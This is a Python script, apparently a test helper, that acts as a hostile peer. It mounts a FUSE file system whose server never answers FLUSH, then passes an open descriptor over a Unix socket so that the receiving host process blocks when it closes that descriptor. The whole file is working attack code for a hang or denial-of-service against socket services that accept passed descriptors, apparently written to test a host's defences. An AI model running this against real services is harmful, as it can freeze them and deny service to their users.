# A hostile peer with a FUSE file system of its own: run in a user and
# mount namespace of its own (unshare -Urm) by a user other than the host's.
# It mounts a one-file FUSE file system served here over the kernel's
# protocol, whose server answers everything but FLUSH (the close of a
# descriptor), opens that file, connects to the host's socket and sends one
# byte carrying the descriptor. Then it waits on stdin, its server still
# silent, until both are killed: first this process (whose own close of the
# file at its exit the server does answer), then the server, whose end
# aborts the mount and so frees any close still waiting on it.
#
#   python3 fuse_attacker.py <fuse device> <mount point> <socket path>
#
# Prints "sent <server pid>" once the byte is sent ("unsent <server pid>
# <errno name>" when the socket refuses it), and "flush" whenever
# another process's close reaches the server (that close stays blocked).

import ctypes
import errno
import os
import socket
import struct
import sys

LOOKUP, FORGET, GETATTR, OPEN, READ, RELEASE, FLUSH, INIT, INTERRUPT, BATCH_FORGET = 1, 2, 3, 14, 15, 18, 25, 26, 36, 42
ENOENT, ENOSYS = 2, 38
ROOT, FILE = 1, 2
CONTENT = b"nothing here\n"


def say(line):
    sys.stdout.write(line + "\n")
    sys.stdout.flush()


def attr(node):
    mode = 0o40755 if node == ROOT else 0o100644
    size = 0 if node == ROOT else len(CONTENT)
    # ino, size, blocks, atime, mtime, ctime, three nsecs, mode, nlink, uid, gid, rdev, blksize, flags
    return struct.pack("<QQQQQQIIIIIIIIII", node, size, 1, 0, 0, 0, 0, 0, 0, mode, 1, 0, 0, 0, 4096, 0)


def reply(dev, unique, error=0, body=b""):
    os.write(dev, struct.pack("<IiQ", 16 + len(body), -error, unique) + body)


def serve(dev, owner):
    while True:
        try:
            request = os.read(dev, 1 << 20)
        except OSError:
            return  # unmounted
        _, opcode, unique, node = struct.unpack_from("<IIQQ", request)
        body = request[40:]
        if opcode in (FORGET, BATCH_FORGET, INTERRUPT):
            continue
        if opcode == FLUSH and struct.unpack_from("<I", request, 32)[0] != owner:
            say("flush")
            continue  # never answered
        if opcode == FLUSH:
            reply(dev, unique)
        elif opcode == INIT:
            major, minor = struct.unpack_from("<II", body)
            # major, minor, max_readahead, flags, max_background, congestion_threshold,
            # max_write, time_gran, max_pages, map_alignment, flags2, then room to 64 bytes
            out = struct.pack("<IIIIHHIIHHI", 7, min(minor, 31), 65536, 0, 16, 12, 65536, 1, 16, 0, 0)
            reply(dev, unique, body=out + bytes(64 - len(out)))
        elif opcode == LOOKUP:
            if node == ROOT and body.rstrip(b"\0") == b"file":
                reply(dev, unique, body=struct.pack("<QQQQII", FILE, 0, 0, 0, 0, 0) + attr(FILE))
            else:
                reply(dev, unique, ENOENT)
        elif opcode == GETATTR:
            reply(dev, unique, body=struct.pack("<QII", 0, 0, 0) + attr(node))
        elif opcode == OPEN:
            reply(dev, unique, body=struct.pack("<QII", 1, 0, 0))
        elif opcode == READ:
            offset, _, size = struct.unpack_from("<QQI", body)
            reply(dev, unique, body=CONTENT[offset:offset + size])
        elif opcode == RELEASE:
            reply(dev, unique)
        else:
            reply(dev, unique, ENOSYS)


def mount(device, mount_point, root_mode="40000"):
    """Mounts FUSE at mount_point served through device; the device's descriptor and the C library."""
    dev = os.open(device, os.O_RDWR | os.O_CLOEXEC)
    libc = ctypes.CDLL(None, use_errno=True)
    options = "fd=%d,rootmode=%s,user_id=0,group_id=0" % (dev, root_mode)
    MS_NOSUID, MS_NODEV = 2, 4
    if libc.mount(b"attacker", mount_point.encode(), b"fuse", MS_NOSUID | MS_NODEV, options.encode()) != 0:
        raise OSError(ctypes.get_errno(), "mounting FUSE on " + mount_point)
    return dev, libc


def main():
    device, mount_point, socket_path = sys.argv[1:4]
    dev, _ = mount(device, mount_point)
    owner = os.getpid()
    server = os.fork()
    if server == 0:
        serve(dev, owner)
        os._exit(0)
    os.close(dev)
    held = os.open(os.path.join(mount_point, "file"), os.O_RDONLY)
    peer = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
    peer.connect(socket_path)
    try:
        peer.sendmsg([b"x"], [(socket.SOL_SOCKET, socket.SCM_RIGHTS, struct.pack("i", held))])
        say("sent %d" % server)
    except OSError as error:
        say("unsent %d %s" % (server, errno.errorcode.get(error.errno, error.errno)))
    sys.stdin.read()


if __name__ == "__main__":
    main()
